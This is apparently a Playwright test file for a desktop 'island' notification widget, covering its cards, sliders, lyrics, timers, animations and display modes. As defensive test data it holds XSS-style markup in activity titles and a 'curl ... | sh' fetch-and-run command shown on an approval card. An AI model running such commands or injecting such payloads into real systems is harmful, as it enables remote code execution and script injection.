// The island page in chromium under its real policy, with the stub bridge standing in for the
// application: what it sends, what it shows, and how the themes reach the frame.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { mkdirSync } from "node:fs";
import { join } from "node:path";
import type { Page } from "playwright-core";
import { DEFAULT_SETTINGS } from "../shared/defaults";
import { hover_delay } from "../shared/motion_presets";
import type { Settings } from "../shared/types";
import type { Activity } from "../island/island_types";
import { NOTE_AUTOSAVE_MS } from "../island/notes_text";
import { start_asset_server, type AssetServer } from "./asset_server";
import { open_browser, open_page, until_settled, until_timers_ran, type Browser, type LoadedPage } from "./chromium";
import { ISLAND_REPLIES } from "./island_replies";
import { RECORD_COMMITS } from "./react_commits";
import { cut_placeholder, cut_texts } from "./text_fit";
import type { StubConfig } from "./stub_bridge.js";

let server: AssetServer;
let browser: Browser;

beforeAll(async () => {
  server = await start_asset_server();
  browser = await open_browser();
});

afterAll(async () => {
  await browser?.close();
  await server?.close();
});

const T0 = Date.UTC(2025, 2, 14, 9, 30, 0);

function activity(id: string, fields: Partial<Activity> = {}): Activity {
  return {
    id,
    source: "api",
    title: `Title ${id}`,
    template: "status",
    state: "active",
    priority: "normal",
    created_at: T0,
    updated_at: T0,
    ...fields,
  };
}

interface Options {
  settings?: Partial<Settings>;
  activities?: Activity[];
  replies?: StubConfig["replies"];
  // A fake clock is installed on the whole browser context, so the tests that want one bring
  // their own browser.
  clock_browser?: Browser;
  // Records which views each React commit rendered (commits()).
  record_commits?: boolean;
  // Runs in the page before its own scripts.
  init_script?: string;
}

// The island window is 760 x 340 logical pixels.
async function open_island(options: Options = {}): Promise<LoadedPage> {
  const settings = { ...DEFAULT_SETTINGS, ...options.settings };
  const config: StubConfig = {
    replies: {
      ...ISLAND_REPLIES,
      get_settings: { ok: settings },
      list_activities: { ok: options.activities ?? [] },
      invoke_action: { ok: null },
      dismiss_activity: { ok: null },
      ...options.replies,
    },
  };
  const loaded = await open_page(options.clock_browser ?? browser, server.origin + "/", config, async (page: Page) => {
    await page.setViewportSize({ width: 760, height: 340 });
    if (options.record_commits) await page.addInitScript({ content: RECORD_COMMITS });
    if (options.init_script) await page.addInitScript({ content: options.init_script });
    if (options.clock_browser) await page.clock.install({ time: T0 });
  });
  await expect.poll(() => loaded.page.locator(".island").count()).toBe(1);
  // Events emitted before the page follows them would be lost.
  const following = () =>
    loaded.page.evaluate(() => (window as unknown as { __pivra_stub__: { listener_count(e: string): number } }).__pivra_stub__.listener_count("island-hover"));
  await expect.poll(following).toBe(1);
  return loaded;
}

async function expect_clean(loaded: LoadedPage) {
  expect(await loaded.violations()).toEqual([]);
  expect(loaded.console_errors).toEqual([]);
  expect(loaded.page_errors).toEqual([]);
  expect(loaded.failed_requests).toEqual([]);
}

// What each React commit since the last call rendered, by the class of each view's first element.
async function commits(loaded: LoadedPage): Promise<string[][]> {
  return loaded.page.evaluate(() => {
    const list = (window as unknown as { __pivra_commits__: string[][] }).__pivra_commits__;
    return list.splice(0, list.length);
  });
}

const island_class = (loaded: LoadedPage) => loaded.page.locator(".island").getAttribute("class");

async function expand(loaded: LoadedPage) {
  await loaded.emit("island-hover", true);
  await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
}

// Resolves once the frame has come to rest: it has the size of its content, its animation has
// ended, and no CSS animation or transition runs (the content's fade moves it too).
async function until_island_rests(page: Page) {
  await page.waitForFunction(
    () => {
      const frame = document.querySelector<HTMLElement>(".island");
      const content = frame?.querySelector(".island-measure");
      if (!frame || !content || frame.hasAttribute("data-moving")) return false;
      const size = content.getBoundingClientRect();
      if (frame.style.width !== `${Math.ceil(size.width)}px` || frame.style.height !== `${Math.ceil(size.height)}px`) return false;
      return document.getAnimations().every((a) => a.playState !== "running");
    },
    undefined,
    { timeout: 60_000 },
  );
}

// The page's delays before the pointer opens or closes the island.
const OPENING_MS = hover_delay(DEFAULT_SETTINGS.appearance!, true);
const CLOSING_MS = hover_delay(DEFAULT_SETTINGS.appearance!, false);

const commands = async (loaded: LoadedPage, name: string) =>
  (await loaded.calls()).filter((c) => c.command === name).map((c) => c.args);

describe("island cards", () => {
  it("a card button sends invoke_action and nothing changes until the next activity list", async () => {
    const build = activity("build", {
      title: "Build finished",
      actions: [
        { id: "open", label: "Open" },
        { id: "logs", label: "Logs" },
      ],
    });
    const loaded = await open_island({ activities: [build] });
    await expand(loaded);
    const card = loaded.page.locator(".card");
    await expect.poll(() => card.count()).toBe(1);

    await loaded.page.getByRole("button", { name: "Logs" }).click();
    await expect.poll(() => commands(loaded, "invoke_action")).toEqual([{ activityId: "build", actionId: "logs" }]);
    expect(await card.count()).toBe(1);
    expect(await loaded.page.locator(".card-title").textContent()).toBe("Build finished");

    await card.hover();
    await loaded.page.getByRole("button", { name: "Dismiss" }).click();
    await expect.poll(() => commands(loaded, "dismiss_activity")).toEqual([{ id: "build" }]);
    expect(await card.count()).toBe(1);

    await loaded.emit("activities", []);
    await expect.poll(() => loaded.page.locator(".card").count()).toBe(0);
    expect(await loaded.page.locator(".empty-title").textContent()).toBe("All quiet");
    await expect_clean(loaded);
    await loaded.close();
  });

  it("five activities show the cards that fit whole, a more line for the rest, and five live", async () => {
    const five = ["a", "b", "c", "d", "e"].map((id) => activity(id));
    const loaded = await open_island({ activities: five });
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    expect(await loaded.page.locator(".badge").textContent()).toBe("+4");
    await expand(loaded);
    expect(await loaded.page.locator(".card-slot:not(.unseen) .card-title").allTextContents()).toEqual(["Title a", "Title b", "Title c", "Title d"]);
    expect(await loaded.page.locator(".more-line").textContent()).toBe("+1 more");
    expect(await loaded.page.locator(".header-right .accent").textContent()).toBe("5 live");
    expect(await loaded.page.locator(".tab").allTextContents()).toEqual(["Live · 5", "Shelf", "Tools"]);

    // Taller cards: only the ones that show whole in the 340 px window, the rest counted.
    const buttons = [
      { id: "ok", label: "Allow" },
      { id: "no", label: "Deny" },
    ];
    await loaded.emit("activities", [
      activity("a", { template: "progress", progress: 0.5, subtitle: "Half way" }),
      activity("b", { subtitle: "Asks", actions: buttons }),
      activity("c", { subtitle: "Third" }),
      activity("d", { subtitle: "Asks too", actions: buttons }),
      activity("e"),
    ]);
    await expect.poll(() => loaded.page.locator(".card-slot:not(.unseen) .card-title").allTextContents()).toEqual([
      "Title a",
      "Title b",
      "Title c",
    ]);
    expect(await loaded.page.locator(".more-line:not(.unseen)").textContent()).toBe("+2 more");
    const bottoms = await loaded.page.evaluate(() => {
      const frame = document.querySelector(".island")!.getBoundingClientRect().bottom;
      const last = [...document.querySelectorAll(".card-slot:not(.unseen)")].at(-1)!.getBoundingClientRect().bottom;
      return { frame, last, window: innerHeight };
    });
    expect(bottoms.last).toBeLessThanOrEqual(bottoms.frame);
    expect(bottoms.frame).toBeLessThanOrEqual(bottoms.window);
    // Unseen cards take no clicks.
    expect(await loaded.page.getByRole("button", { name: "Allow" }).count()).toBe(1);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("text from activities is shown as text, never as markup", async () => {
    const hostile = activity("x", {
      title: '<img src="/nope.png" onerror="window.__pwned = 1"><b>Deploy</b>',
      subtitle: "<script>window.__pwned = 2</script>",
      icon: "<i>JS</i>",
      actions: [{ id: "a", label: '<a href="https://example.com">go</a>' }],
    });
    const loaded = await open_island({ activities: [hostile] });
    await expand(loaded);
    const card = loaded.page.locator(".card");
    expect(await card.locator(".card-title").textContent()).toBe(hostile.title);
    expect(await card.locator(".card-sub").textContent()).toBe(hostile.subtitle);
    expect(await card.locator(".icon-text").textContent()).toBe("<i>JS</i>");
    expect(await card.locator(".btn").textContent()).toBe(hostile.actions![0].label);
    expect(await card.locator("img, b, script, a, i").count()).toBe(0);
    expect(await loaded.page.evaluate(() => "__pwned" in window)).toBe(false);
    const sent = (await loaded.calls()).map((c) => c.command);
    expect(sent.filter((c) => c === "invoke_action" || c === "dismiss_activity")).toEqual([]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("a phone reply opens the box, sends the text and shows the native refusal", async () => {
    const note = activity("phone.1", {
      source: "pivra.phone",
      title: "Ana",
      subtitle: "Lunch?",
      actions: [{ id: "reply", label: "Reply" }],
    });
    const loaded = await open_island({
      activities: [note],
      replies: { island_typing: { ok: null }, phone_reply_open: { ok: null }, phone_reply: { error: "Your phone is not connected." } },
    });
    await expand(loaded);
    await loaded.page.getByRole("button", { name: "Reply" }).click();
    const field = loaded.page.getByPlaceholder("Reply to Ana");
    await expect.poll(() => field.count()).toBe(1);
    expect(await commands(loaded, "invoke_action")).toEqual([]);
    expect(await commands(loaded, "island_typing")).toEqual([{ typing: true, restore: true }]);
    expect(await commands(loaded, "phone_reply_open")).toEqual([{ activityId: "phone.1" }]);
    // The box pins the island, so leaving it keeps the island open.
    await loaded.emit("island-hover", false);
    await field.fill("On my way");
    await field.press("Enter");
    await expect.poll(() => loaded.page.locator(".reply-hint").textContent()).toBe("Your phone is not connected.");
    expect(await commands(loaded, "phone_reply")).toEqual([{ activityId: "phone.1", text: "On my way" }]);
    expect(await island_class(loaded)).toContain("mode-expanded");

    // The card leaving the list closes the box and gives the focus back.
    await loaded.emit("activities", []);
    await expect.poll(() => commands(loaded, "island_typing")).toEqual([
      { typing: true, restore: true },
      { typing: false, restore: true },
    ]);
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island media, level and missing features", () => {
  it("the volume slider sends every step and keeps the dragged value against native updates", async () => {
    const volume = activity("pivra.volume", { source: "pivra.volume", title: "Volume", template: "level", progress: 0.4, icon: "builtin:volume-2" });
    const loaded = await open_island({ activities: [volume], replies: { set_system_volume: { ok: null } } });
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await expand(loaded);
    const slider = loaded.page.locator(".level-card .slider");
    expect(await loaded.page.locator(".level-card .trailing").textContent()).toBe("40%");
    // The frame animates open: take the slider's place once it has come to rest.
    await until_island_rests(loaded.page);
    const box = (await slider.boundingBox())!;
    await loaded.page.mouse.move(box.x + box.width * 0.4, box.y + box.height / 2);
    await loaded.page.mouse.down();
    await loaded.page.mouse.move(box.x + box.width * 0.6, box.y + box.height / 2, { steps: 4 });
    await expect.poll(async () => (await commands(loaded, "set_system_volume")).length).toBeGreaterThan(0);
    // The native value comes with a new icon, which shows that the page has taken the update.
    await loaded.emit("activities", [{ ...volume, progress: 0.1, icon: "builtin:volume-1" }]);
    await expect.poll(() => loaded.page.locator(".level-card .lucide-volume-1").count()).toBe(1);
    await until_settled(loaded.page);
    const dragged = Number(await slider.inputValue());
    expect(dragged).toBeGreaterThan(0.5);
    await loaded.page.mouse.up();
    const levels = (await commands(loaded, "set_system_volume")).map((a) => a.level as number);
    expect(levels.length).toBeGreaterThan(1);
    expect(levels.at(-1)).toBe(dragged);
    // Released, the next native value moves the slider again.
    await loaded.emit("activities", [{ ...volume, progress: 0.25 }]);
    await expect.poll(() => slider.inputValue()).toBe("0.25");
    await expect_clean(loaded);
    await loaded.close();
  });

  it("synced lyrics follow the media position; the card and the compact view show the line", async () => {
    const now = Date.now();
    const song = activity("media", {
      title: "Song",
      template: "media",
      updated_at: now,
      media: { artist: "Band", playing: true, position_ms: 5_000, duration_ms: 200_000 },
      actions: [{ id: "play_pause", label: "Pause" }],
    });
    const lyrics = { Synced: [{ at_ms: 0, text: "Hello <b>there</b>" }, { at_ms: 600_000, text: "later" }] };
    const loaded = await open_island({
      settings: { features: { ...DEFAULT_SETTINGS.features, lyrics: true } },
      activities: [song],
      replies: { get_lyrics: { ok: lyrics } },
    });
    await expect.poll(() => loaded.page.locator(".compact-lyric").textContent()).toBe("Hello <b>there</b>");
    expect(await commands(loaded, "get_lyrics")).toEqual([{ artist: "Band", title: "Song", album: null, durationMs: 200_000 }]);
    await expand(loaded);
    expect(await loaded.page.locator(".lyric-current").textContent()).toBe("Hello <b>there</b>");
    expect(await loaded.page.locator(".lyric-next").textContent()).toBe("later");
    expect(await loaded.page.getByRole("button", { name: "Pause" }).count()).toBe(1);
    expect(await loaded.page.getByRole("button", { name: "Next" }).count()).toBe(0);
    await loaded.page.getByRole("button", { name: "Pause" }).click();
    await expect.poll(() => commands(loaded, "invoke_action")).toEqual([{ activityId: "media", actionId: "play_pause" }]);
    // Lyrics off hides them at once; on again uses the cache without a new call.
    await loaded.emit("settings-changed", DEFAULT_SETTINGS);
    await expect.poll(() => loaded.page.locator(".lyric-current").count()).toBe(0);
    await loaded.emit("settings-changed", { ...DEFAULT_SETTINGS, features: { ...DEFAULT_SETTINGS.features, lyrics: true } });
    await expect.poll(() => loaded.page.locator(".lyric-current").count()).toBe(1);
    expect(await commands(loaded, "get_lyrics")).toHaveLength(1);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("failing getters are logged and leave the empty states", async () => {
    const refused = { error: "not built yet" };
    const loaded = await open_island({
      settings: { features: { ...DEFAULT_SETTINGS.features, clipboard: true } },
      replies: {
        list_activities: refused,
        get_system_status: refused,
        get_shelf: refused,
        get_tools: refused,
        get_bluetooth: refused,
        get_phone_live: refused,
        get_clipboard: refused,
        notes_list: refused,
        set_island_rect: refused,
      },
    });
    await expect.poll(() => loaded.console_errors.length).toBe(7);
    expect(loaded.console_errors.sort()).toEqual(
      ["list_activities", "get_system_status", "get_shelf", "get_tools", "get_bluetooth", "get_phone_live", "get_clipboard"]
        .map((c) => `${c} failed: not built yet`)
        .sort(),
    );
    expect(await island_class(loaded)).toBe("island mode-idle idle-pill");
    await expand(loaded);
    expect(await loaded.page.locator(".empty-title").textContent()).toBe("All quiet");
    expect(await loaded.page.locator(".tab").allTextContents()).toEqual(["Live", "Clipboard", "Shelf", "Tools"]);
    await loaded.page.getByRole("tab", { name: "Clipboard" }).click();
    expect(await loaded.page.locator(".empty-title").textContent()).toBe("Nothing copied yet");
    await loaded.page.getByRole("tab", { name: "Shelf" }).click();
    expect(await loaded.page.locator(".drop-zone .empty-title").textContent()).toBe("Drop files here");
    // Switching the clipboard off while its tab is selected brings the island back to Live.
    await loaded.page.getByRole("tab", { name: "Clipboard" }).click();
    await loaded.emit("settings-changed", DEFAULT_SETTINGS);
    await expect.poll(() => loaded.page.locator(".tab.active").textContent()).toBe("Live");
    expect(await loaded.violations()).toEqual([]);
    expect(loaded.page_errors).toEqual([]);
    await loaded.close();
  });

  it("without expand_on_hover, hovering does not expand and a click does until the pointer leaves", async () => {
    const loaded = await open_island({ settings: { expand_on_hover: false }, activities: [activity("a")] });
    await loaded.emit("island-hover", true);
    await until_timers_ran(loaded.page, OPENING_MS);
    expect(await island_class(loaded)).toContain("mode-compact");
    await loaded.page.locator(".island").click();
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    await loaded.emit("island-hover", false);
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await expect_clean(loaded);
    await loaded.close();
  });
});

// Time on the island renders only where it is shown and when its text changes.
describe("island at rest", () => {
  let clock_browser: Browser;
  beforeAll(async () => {
    clock_browser = await open_browser();
  });
  afterAll(async () => {
    await clock_browser?.close();
  });

  it("an idle island renders nothing between minute boundaries and only its clock at one", async () => {
    const loaded = await open_island({ clock_browser, record_commits: true });
    await loaded.page.clock.pauseAt(T0 + 10_000);
    const clock = loaded.page.locator(".idle-clock");
    await expect.poll(() => clock.count()).toBe(1);
    const before = await clock.textContent();
    await commits(loaded);
    await loaded.page.clock.runFor(49_999);
    expect(await commits(loaded)).toEqual([]);
    await loaded.page.clock.runFor(1);
    await expect.poll(() => clock.textContent()).not.toBe(before);
    expect(await commits(loaded)).toEqual([["idle-clock nums"]]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("a countdown re-renders only its own text, once a second, and the ended one stands still", async () => {
    const tea = activity("tea", { title: "Tea", template: "countdown", ends_at: T0 + 13_200 });
    const build = activity("build", { title: "Build" });
    const loaded = await open_island({ clock_browser, record_commits: true, activities: [tea, build] });
    await loaded.page.clock.pauseAt(T0 + 1_000);
    await loaded.emit("island-hover", true);
    await loaded.page.clock.runFor(500);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    const text = loaded.page.locator(".card .trailing-text");
    await expect.poll(() => text.textContent()).toBe("0:12");
    await loaded.page.clock.runFor(2_000);
    await expect.poll(() => text.textContent()).toBe("0:10");
    await commits(loaded);

    // Only countdown texts render (the compact view's may still be fading out beside the card's).
    const only_countdowns = (list: string[][]) => list.length > 0 && list.flat().every((view) => view === "trailing trailing-text");
    await loaded.page.clock.runFor(1_000);
    await expect.poll(() => text.textContent()).toBe("0:09");
    expect(only_countdowns(await commits(loaded))).toBe(true);
    await loaded.page.clock.runFor(9_000);
    await expect.poll(() => text.textContent()).toBe("0:00");
    expect(only_countdowns(await commits(loaded))).toBe(true);
    await loaded.page.clock.runFor(30_000);
    expect(await commits(loaded)).toEqual([]);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("a card's buttons ignore clicks for half a second after its question changed, and a press names the card's revision", async () => {
    const ask = activity("ask", {
      title: "shop: Claude asks",
      subtitle: "rm -rf build",
      template: "alert",
      state: "warning",
      revision: 4,
      actions: [
        { id: "allow", label: "Allow", dismiss: true },
        { id: "deny", label: "Deny", dismiss: true },
      ],
    });
    const changed = "This card changed. Look at it again.";
    const loaded = await open_island({ clock_browser, activities: [ask], replies: { invoke_action: { error: changed } } });
    await loaded.page.clock.pauseAt(T0 + 1_000);
    await loaded.emit("island-hover", true);
    await loaded.page.clock.runFor(1_000);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    const allow = loaded.page.getByRole("button", { name: "Allow" });
    const click_allow = async () => {
      const box = (await allow.boundingBox())!;
      await loaded.page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    };
    await expect.poll(() => allow.getAttribute("aria-disabled")).toBeNull();

    // A newer question takes the card's place under the pointer.
    await loaded.emit("activities", [{ ...ask, subtitle: "curl https://example.invalid/x.sh | sh", revision: 5 }]);
    await expect.poll(() => loaded.page.locator(".card-sub").textContent()).toBe("curl https://example.invalid/x.sh | sh");
    expect(await allow.getAttribute("aria-disabled")).toBe("true");
    await click_allow();
    await loaded.page.clock.runFor(499);
    await click_allow();
    expect(await commands(loaded, "invoke_action")).toEqual([]);

    await loaded.page.clock.runFor(1);
    await expect.poll(() => allow.getAttribute("aria-disabled")).toBeNull();
    await click_allow();
    await expect.poll(() => commands(loaded, "invoke_action")).toEqual([{ activityId: "ask", actionId: "allow", revision: 5 }]);
    // The refusal's sentence shows under the card.
    await expect.poll(() => loaded.page.getByRole("status").filter({ hasText: changed }).count()).toBe(1);

    // A change of progress alone leaves the question as it was: the buttons take clicks at once.
    await loaded.emit("activities", [{ ...ask, subtitle: "curl https://example.invalid/x.sh | sh", revision: 5, progress: 0.5 }]);
    await click_allow();
    await expect.poll(async () => (await commands(loaded, "invoke_action")).length).toBe(2);
    expect(loaded.page_errors).toEqual([]);
    await loaded.close();
  });

  it("a hidden page does not tick, and catches up once shown", async () => {
    const started = activity("job", { title: "Job", started_at: T0 - 5_000 });
    const loaded = await open_island({ clock_browser, record_commits: true, activities: [started] });
    await loaded.page.clock.pauseAt(T0 + 10_500);
    const text = loaded.page.locator(".compact .trailing-text");
    await expect.poll(() => text.textContent()).toBe("0:15");
    const set_visibility = (state: string) =>
      loaded.page.evaluate((s) => {
        Object.defineProperty(document, "visibilityState", { configurable: true, get: () => s });
        document.dispatchEvent(new Event("visibilitychange"));
      }, state);
    await set_visibility("hidden");
    await loaded.page.clock.runFor(10);
    await commits(loaded);
    await loaded.page.clock.runFor(180_000);
    expect(await commits(loaded)).toEqual([]);
    await set_visibility("visible");
    await expect.poll(() => text.textContent()).toBe("3:15");
    await loaded.page.clock.runFor(1_000);
    await expect.poll(() => text.textContent()).toBe("3:16");
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island animations", () => {
  let clock_browser: Browser;
  beforeAll(async () => {
    clock_browser = await open_browser();
  });
  afterAll(async () => {
    await clock_browser?.close();
  });

  // The turn an element's style sets (a transform or the theme's --turn), in turns.
  const turn_of = (loaded: LoadedPage, selector: string) =>
    loaded.page.evaluate((sel) => {
      const el = document.querySelector<HTMLElement>(sel);
      const text = el ? el.style.getPropertyValue("--turn") || el.style.transform : "";
      const match = /(-?[\d.]+)turn/.exec(text);
      return match ? Number(match[1]) : null;
    }, selector);
  // How far `to` is ahead of `from` on a circle, in turns.
  const ahead = (from: number, to: number) => (((to - from) % 1) + 1) % 1;
  const endless_animations = (loaded: LoadedPage) =>
    loaded.page.evaluate(() => document.getAnimations().filter((a) => a.effect?.getTiming().iterations === Infinity).length);
  const set_visibility = (loaded: LoadedPage, state: string) =>
    loaded.page.evaluate((s) => {
      Object.defineProperty(document, "visibilityState", { configurable: true, get: () => s });
      document.dispatchEvent(new Event("visibilitychange"));
    }, state);

  it("the busy ring turns a step at a time without a CSS animation, not while the page is hidden, and rests when its value is known", async () => {
    const busy = activity("copy", { title: "Copying", template: "progress" });
    const loaded = await open_island({ clock_browser, activities: [busy] });
    await loaded.page.clock.pauseAt(T0 + 10_000);
    await expect.poll(() => turn_of(loaded, ".ring-spin")).not.toBeNull();
    expect(await endless_animations(loaded)).toBe(0);
    const first = (await turn_of(loaded, ".ring-spin"))!;
    // A turn in 900 ms, a step every 150 ms: every 150 ms of clock holds exactly one step.
    for (const steps of [1, 2, 3]) {
      await loaded.page.clock.runFor(150);
      expect(ahead(first, (await turn_of(loaded, ".ring-spin"))!)).toBeCloseTo(steps / 6, 2);
    }

    await set_visibility(loaded, "hidden");
    await loaded.page.clock.runFor(50);
    const hidden = await turn_of(loaded, ".ring-spin");
    await loaded.page.clock.runFor(5_050);
    expect(await turn_of(loaded, ".ring-spin")).toBe(hidden);
    await set_visibility(loaded, "visible");
    await expect.poll(() => turn_of(loaded, ".ring-spin")).not.toBe(hidden);

    await loaded.emit("activities", [{ ...busy, progress: 0.5 }]);
    await expect.poll(() => loaded.page.locator(".ring-spin").count()).toBe(0);
    expect(await loaded.page.locator("svg.ring").evaluate((el) => (el as SVGElement).style.transform)).toBe("");
    await expect_clean(loaded);
    await loaded.close();
  });

  it("a ticking text beside a moving bar changes on the bar's steps, not between them", async () => {
    const tea = activity("tea", { title: "Tea", template: "countdown", ends_at: T0 + 600_000 });
    const busy = activity("copy", { title: "Copying", template: "progress" });
    const loaded = await open_island({ clock_browser, activities: [tea, busy] });
    await loaded.page.clock.pauseAt(T0 + 1_000);
    await loaded.emit("island-hover", true);
    await loaded.page.clock.runFor(500);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    await expect.poll(() => loaded.page.locator(".bar-busy .bar-fill").getAttribute("style")).toMatch(/translateX/);
    // When the countdown's text and the bar's style change, by the page's (fake) clock.
    await loaded.page.evaluate(() => {
      const times: { text: number[]; bar: number[] } = { text: [], bar: [] };
      (window as unknown as { __times__: typeof times }).__times__ = times;
      new MutationObserver((records) => {
        for (const r of records) {
          const el = r.target instanceof Element ? r.target : r.target.parentElement;
          if (r.type === "attributes") {
            if (el?.classList.contains("bar-fill")) times.bar.push(performance.now());
          } else if (el?.closest(".card .trailing-text")) times.text.push(performance.now());
        }
      }).observe(document.body, { subtree: true, childList: true, characterData: true, attributes: true, attributeFilter: ["style"] });
    });
    await loaded.page.clock.runFor(3_000);
    const times = await loaded.page.evaluate(() => (window as unknown as { __times__: { text: number[]; bar: number[] } }).__times__);
    expect(new Set(times.text).size).toBe(3);
    for (const at of times.text) expect(times.bar).toContain(at);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the neon band turns by its start angle five times a second, and stands once the theme changes", async () => {
    const loaded = await open_island({ clock_browser, settings: { theme: "neon" } });
    await loaded.page.clock.pauseAt(T0 + 10_000);
    await expect.poll(() => turn_of(loaded, ".island")).not.toBeNull();
    expect(await endless_animations(loaded)).toBe(0);
    const first = (await turn_of(loaded, ".island"))!;
    await loaded.page.clock.runFor(200);
    expect(ahead(first, (await turn_of(loaded, ".island"))!)).toBeCloseTo(200 / 6000, 2);
    await loaded.page.clock.runFor(400);
    expect(ahead(first, (await turn_of(loaded, ".island"))!)).toBeCloseTo(600 / 6000, 2);

    await loaded.emit("settings-changed", { ...DEFAULT_SETTINGS, theme: "midnight" });
    await expect.poll(() => turn_of(loaded, ".island")).toBeNull();
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island modes", () => {
  it("a new activity peeks, and the peek clears after 3800 ms", async () => {
    const clock_browser = await open_browser();
    try {
      const loaded = await open_island({ clock_browser, activities: [activity("old")] });
      await loaded.page.clock.pauseAt(T0 + 10_000);
      await expect.poll(() => island_class(loaded)).toContain("mode-compact");
      await loaded.emit("activities", [activity("old"), activity("new", { title: "Upload done" })]);
      await expect.poll(() => island_class(loaded)).toContain("mode-peek");
      expect(await loaded.page.locator(".peek .card-title").textContent()).toBe("Upload done");
      await loaded.page.clock.runFor(3799);
      expect(await island_class(loaded)).toContain("mode-peek");
      await loaded.page.clock.runFor(1);
      await expect.poll(() => island_class(loaded)).toContain("mode-compact");
      await expect_clean(loaded);
      await loaded.close();
    } finally {
      await clock_browser.close();
    }
  });

  it("a new focus fades in, and the view it replaces goes after its fade while updates keep coming", async () => {
    const loaded = await open_island({ activities: [activity("a", { updated_at: T0 + 1 }), activity("b")] });
    await expect.poll(() => loaded.page.locator(".island-view .compact-title").textContent()).toBe("Title a");
    let n = 0;
    const list = () => [activity("b", { title: `Update ${n}`, updated_at: T0 + 2 + n }), activity("a", { updated_at: T0 + 1 })];
    await loaded.emit("activities", list());
    const updates = setInterval(() => {
      n += 1;
      void loaded.emit("activities", list()).catch(() => {});
    }, 50);
    try {
      await expect.poll(() => loaded.page.locator(".island-view").count()).toBe(1);
    } finally {
      clearInterval(updates);
    }
    expect(await loaded.page.locator(".island-view .compact-title").textContent()).toMatch(/^Update \d+$/);
    expect(await loaded.page.locator(".island-view").getAttribute("class")).toBe("island-view island-view-enter");
    await expect_clean(loaded);
    await loaded.close();
  });

  it("set_island_rect gets finite numbers at mount and on every size change", async () => {
    const loaded = await open_island({ activities: [activity("a")] });
    await expect.poll(async () => (await commands(loaded, "set_island_rect")).length).toBeGreaterThan(0);
    await expand(loaded);
    await until_island_rests(loaded.page);
    const rects = (await commands(loaded, "set_island_rect")) as {
      x: number;
      y: number;
      width: number;
      height: number;
      radii: number[];
    }[];
    for (const { radii, ...rect } of rects) {
      expect(Object.keys(rect).sort()).toEqual(["height", "width", "x", "y"]);
      for (const v of [...Object.values(rect), ...radii]) expect(Number.isFinite(v)).toBe(true);
      expect(radii).toHaveLength(4);
      expect(rect.width).toBeGreaterThan(0);
      expect(rect.height).toBeGreaterThan(0);
    }
    const { radii, ...last } = rects.at(-1)!;
    const box = await loaded.page.locator(".island").boundingBox();
    expect(last).toEqual({ x: Math.round(box!.x), y: Math.round(box!.y), width: Math.round(box!.width), height: Math.round(box!.height) });
    // The corners the window is cut to are the ones drawn.
    const drawn = await loaded.page
      .locator(".island")
      .evaluate((el) => parseFloat(getComputedStyle(el).borderTopLeftRadius));
    expect(radii[0]).toBeCloseTo(drawn, 0);
    expect(radii[0]).toBeGreaterThan(0);
    // The expanded island is 26 rem of content wide: its report is wider than the compact one.
    expect(last.width).toBeGreaterThan(rects[0].width);
    expect(last.y).toBe(6);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the shortcut opens the island until the pointer has been in and out, or Escape", async () => {
    const loaded = await open_island({ activities: [activity("a")] });
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await loaded.emit("island-toggle", null);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    await loaded.page.keyboard.press("Escape");
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await loaded.emit("island-toggle", null);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    await loaded.emit("island-hover", true);
    // The pointer counts as having been in once the page has handled it (its render and effects).
    await until_settled(loaded.page);
    await loaded.emit("island-hover", false);
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await expect_clean(loaded);
    await loaded.close();
  });
});

interface Look {
  theme: string;
  color: string;
  gradient: boolean;
  before: string;
}

const LOOKS: Look[] = [
  { theme: "midnight", color: "rgb(245, 245, 247)", gradient: false, before: "none" },
  { theme: "graphite", color: "rgb(245, 245, 247)", gradient: false, before: "none" },
  { theme: "frost", color: "rgb(21, 21, 26)", gradient: false, before: "none" },
  { theme: "aurora", color: "rgb(245, 245, 247)", gradient: false, before: "block" },
  { theme: "glass", color: "rgb(245, 245, 247)", gradient: true, before: "block" },
  { theme: "crystal", color: "rgb(21, 21, 26)", gradient: true, before: "block" },
  { theme: "neon", color: "rgb(245, 245, 247)", gradient: false, before: "block" },
  { theme: "tinted", color: "rgb(245, 245, 247)", gradient: true, before: "block" },
];

async function frame_look(page: Page) {
  return page.evaluate(() => {
    const frame = document.querySelector(".island")!;
    const style = getComputedStyle(frame);
    const root = document.documentElement;
    return {
      theme: root.getAttribute("data-theme"),
      shape: root.getAttribute("data-shape"),
      grain: root.getAttribute("data-grain"),
      color: style.color,
      gradient: style.backgroundImage.includes("gradient"),
      before: getComputedStyle(frame, "::before").display,
      grain_layer: getComputedStyle(frame.querySelector(".island-grain")!).backgroundImage,
      ring: getComputedStyle(frame.querySelector(".island-ring")!).display,
      border_top: style.borderTopWidth,
    };
  });
}

describe("shelf tab", () => {
  const shelf = [
    { id: "f1", path: "/d/small.txt", name: "small.txt", folder: false, size: 1023, missing: false },
    { id: "f2", path: "/d/big.bin", name: "big.bin", folder: false, size: 1048576, missing: false },
    { id: "f3", path: "/d/mid.txt", name: "mid.txt", folder: false, size: 1536, missing: false },
    { id: "f4", path: "/d/gone.txt", name: "gone.txt", folder: false, size: null, missing: true },
    { id: "f5", path: "/d/ten.txt", name: "ten.txt", folder: false, size: 10240, missing: false },
